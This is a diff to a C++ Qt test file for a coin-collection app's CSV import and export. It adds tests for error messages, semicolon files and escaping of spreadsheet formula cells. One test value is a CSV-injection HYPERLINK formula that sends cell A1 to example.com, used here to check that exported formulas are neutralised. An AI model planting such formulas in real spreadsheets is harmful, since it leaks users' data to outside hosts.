@@ -10,9 +10,11 @@ using CollectionCsv::Issue;
 namespace {
 
 // Names a spreadsheet round trip is most likely to damage: a slash, a comma, quotes, a line
-// break, non-ASCII letters and blanks at the ends.
+// break, non-ASCII letters, blanks at the ends, and cells a spreadsheet would run as formulas
+// (and one that reads like an escaped formula already).
 const QStringList kAwkward = {u"S-45/S-46"_s, u"S-47, late"_s, u"S-48 \"Jefferson\""_s,
-                              u"Two\nlines"_s, u"Ölmühle S-49 ½"_s, u" S-50 "_s};
+                              u"Two\nlines"_s, u"Ölmühle S-49 ½"_s, u" S-50 "_s,
+                              u"=HYPERLINK(\"http://example.com/?\"&A1,\"S-51\")"_s, u"-52"_s, u"'=S-53"_s};
 
 CoinStaticData catalogue()
 {
@@ -29,6 +31,9 @@ CoinStaticData catalogue()
     y1794.insert(u"NC-3"_s, QVariantMap{{u"rarity"_s, u"R7"_s}, {u"finest"_s, qint64(40)}});
     add(1794, y1794);
     add(1843, {{u"N10"_s, QVariantMap{}}, {u"N12"_s, QVariantMap{}}});
+    add(1795, {{u"S-20/S-21"_s, QVariantMap{}}, {u"S-22"_s, QVariantMap{}}, {u"S-23a"_s, QVariantMap{}},
+               {u"S-24a"_s, QVariantMap{}}, {u"S-24b"_s, QVariantMap{}}, {u"S-25"_s, QVariantMap{}},
+               {u"S-26"_s, QVariantMap{{u"rarity"_s, u"@R5"_s}}}});
     return data;
 }
 
@@ -36,7 +41,7 @@ UserCollection collection()
 {
     UserCollection c({}, u"ann"_s);
     int grade = 0;
-    const int grades[] = {4, 12, 45, 58, 63, 70};
+    const int grades[] = {4, 12, 45, 58, 63, 70, 20, 25, 30};
     for (const QString &name : kAwkward)
         c.addGrade(1794, name, grades[grade++]);
     c.addGrade(1843, u"N12"_s, 20);
@@ -176,7 +181,7 @@ private slots:
                                        << QList<Issue>{{2, u"3 fields where the header has 6"_s}};
         QTest::newRow("every bad row reported, after a quoted line break")
             << csv(u"1794,\"S-63\",45,\"a\nb\",,\r\n1794,S-63,12,,,\r\n1843,N99,1,,,\r\n"_s)
-            << QList<Issue>{{2, u"grade text 'a\nb' is not on the grade scale"_s},
+            << QList<Issue>{{2, u"grade text 'a\\nb' is not on the grade scale"_s},
                             {5, u"unknown variety 'N99' of 1843"_s}};
         QTest::newRow("unclosed quote") << csv(u"1794,S-63,45,,,\r\n1794,\"NC-3,45,,,\r\n"_s)
                                         << QList<Issue>{{3, u"a quoted field is never closed"_s}};
@@ -189,8 +194,33 @@ private slots:
         QTest::newRow("no header") << QByteArray("1794,S-63,45\r\n")
                                    << QList<Issue>{{1, u"the header has no 'date' column"_s},
                                                    {1, u"the header has no 'variety' column"_s},
-                                                   {1, u"the header has no 'grade' column"_s}};
+                                                   {1, u"the header has no 'grade' column"_s},
+                                                   {1, u"the first line names the columns, separated by commas or "
+                                                       "semicolons: date,variety,grade,grade text,rarity,finest known"_s}};
         QTest::newRow("empty file") << QByteArray() << QList<Issue>{{0, u"the file holds no header row"_s}};
+        QTest::newRow("every problem, a line that is not UTF-8 among them")
+            << csv(u"1815,S-63,45,,,\r\n"_s) + "1843,N10\xff,2,,,\r\n1794,S-63,44,,,\r\n"
+            << QList<Issue>{{2, u"unknown date '1815'"_s},
+                            {3, u"the line is not UTF-8 text"_s},
+                            {4, u"grade '44' is not on the grade scale"_s}};
+        QTest::newRow("a grade label in the grade column")
+            << csv(u"1794,S-63,XF45,,,\r\n"_s)
+            << QList<Issue>{{2, u"grade 'XF45' is a grade text: the 'grade' column takes the number (45), the "
+                                "'grade text' column the label"_s}};
+        QTest::newRow("a name two varieties answer")
+            << csv(u"1795,S-24,45,,,\r\n"_s) << QList<Issue>{{2, u"variety 'S-24' of 1795 could be S-24a or S-24b"_s}};
+        QTest::newRow("a prefix is not a name") << csv(u"1795,S-2,45,,,\r\n"_s)
+                                                << QList<Issue>{{2, u"unknown variety 'S-2' of 1795"_s}};
+        QTest::newRow("a long field is quoted short, NUL and line ends spelt out")
+            << csv(u"1794,\"S-63\0\r\n"_s + QString(200, u'x') + u"\",45,,,\r\n"_s)
+            << QList<Issue>{{2, u"unknown variety 'S-63\\u0000\\r\\n"_s + QString(66, u'x') + u"\u2026' of 1794"_s}};
+        QTest::newRow("semicolons: found, and a wrong header names what is expected")
+            << QByteArray("Datum;Sorte;Note\r\n1794;S-63;45\r\n")
+            << QList<Issue>{{1, u"the header has no 'date' column"_s},
+                            {1, u"the header has no 'variety' column"_s},
+                            {1, u"the header has no 'grade' column"_s},
+                            {1, u"the first line names the columns, separated by commas or "
+                                "semicolons: date,variety,grade,grade text,rarity,finest known"_s}};
     }
     void importIssues()
     {
@@ -217,7 +247,7 @@ private slots:
         c.addGrade(1794, u"NC-3"_s, 8);
         c.addGrade(1843, u"N10"_s, 12);
         const QByteArray file = ("\xEF\xBB\xBF" // a spreadsheet's byte order mark
-                                 "Variety,Date,Grade Text,Grade\n"
+                                 "\xEF\xBB\xBFVariety,Date,Grade Text,Grade\n" // and one more, pasted in
                                  "S-63,1794,AU50,\n"
                                  "nc 3,1794,,\n"
                                  "N10,1843,F12,12\n"
@@ -236,6 +266,76 @@ private slots:
             lines << CollectionCsv::describe(change);
         QCOMPARE(lines, (QStringList{u"Change 1794 S-63 XF45 to AU50"_s, u"Clear 1794 NC-3 (was VG8)"_s,
                                      u"Add 1843 N12 VF25"_s}));
+    }
+
+    // A spreadsheet in a country where the comma is the decimal mark writes semicolons; a name
+    // the variety search takes for one variety is read as that variety, and the preview says so.
+    void semicolonsAndSearchNames()
+    {
+        const QByteArray file("date;variety;grade\r\n"
+                              "1795;S-20;45\r\n"
+                              "1795;s 22;30\r\n"
+                              "1795;23;12\r\n"
+                              "1795;\"S-25; late\";\r\n");
+        const CollectionCsv::ReadResult read = CollectionCsv::read(file, catalogue());
+        QCOMPARE(CollectionCsv::describeIssues(read), (QStringList{u"line 5: unknown variety 'S-25; late' of 1795"_s}));
+
+        const CollectionCsv::ReadResult good = CollectionCsv::read(file.first(file.indexOf("1795;\"")), catalogue());
+        QVERIFY2(good.ok(), qPrintable(CollectionCsv::describeIssues(good).join(u'\n')));
+        QStringList lines;
+        for (const CollectionCsv::Change &change : CollectionCsv::plan(good.rows, UserCollection({}, u"ann"_s)).all)
+            lines << CollectionCsv::describe(change);
+        QCOMPARE(lines, (QStringList{u"Add 1795 S-20/S-21 XF45 (the file says 'S-20')"_s, u"Add 1795 S-22 VF30"_s,
+                                     u"Add 1795 S-23a F12 (the file says '23')"_s}));
+    }
+
+    // Cells a spreadsheet would run go out with an apostrophe and come back without it.
+    void formulaCells_data()
+    {
+        QTest::addColumn<QString>("cell");
+        QTest::addColumn<QString>("written");
+        QTest::newRow("=") << u"=1+1"_s << u"'=1+1"_s;
+        QTest::newRow("+") << u"+1"_s << u"'+1"_s;
+        QTest::newRow("-") << u"-1"_s << u"'-1"_s;
+        QTest::newRow("@") << u"@SUM(A1)"_s << u"'@SUM(A1)"_s;
+        QTest::newRow("tab") << u"\tx"_s << u"'\tx"_s;
+        QTest::newRow("carriage return") << u"\rx"_s << u"'\rx"_s;
+        QTest::newRow("escaped already") << u"'=1"_s << u"''=1"_s;
+        QTest::newRow("apostrophe alone") << u"'x"_s << u"'x"_s;
+        QTest::newRow("inside") << u"S-1=2"_s << u"S-1=2"_s;
+        QTest::newRow("empty") << QString() << QString();
+    }
+    void formulaCells()
+    {
+        QFETCH(QString, cell);
+        QFETCH(QString, written);
+        QCOMPARE(CollectionCsv::escapeCell(cell), written);
+        QCOMPARE(CollectionCsv::unescapeCell(written), cell);
+    }
+
+    void exportedFormulas()
+    {
+        UserCollection c({}, u"ann"_s);
+        c.addGrade(1794, kAwkward.at(6), 20);
+        c.addGrade(1795, u"S-26"_s, 45);
+        const QString text = QString::fromUtf8(CollectionCsv::exportCollection(c, catalogue()));
+        QCOMPARE(text, u"date,variety,grade,grade text,rarity,finest known\r\n"
+                       "1794,\"'=HYPERLINK(\"\"http://example.com/?\"\"&A1,\"\"S-51\"\")\",20,VF20,R3,64\r\n"
+                       "1795,S-26,45,XF45,'@R5,60\r\n"_s);
+    }
+
+    // Past the first problems, the rest are counted: a file of many bad rows costs a short list.
+    void manyProblemsAreCounted()
+    {
+        QString body;
+        for (int i = 0; i < 250; ++i)
+            body += u"1815,S-63,45,,,\r\n"_s;
+        const CollectionCsv::ReadResult read = CollectionCsv::read(csv(body), catalogue());
+        QCOMPARE(read.issueCount(), 250);
+        const QStringList lines = CollectionCsv::describeIssues(read);
+        QCOMPARE(lines.size(), CollectionCsv::MaxIssues + 1);
+        QCOMPARE(lines.first(), u"line 2: unknown date '1815'"_s);
+        QCOMPARE(lines.last(), u"and 150 more problems"_s);
     }
 };
 
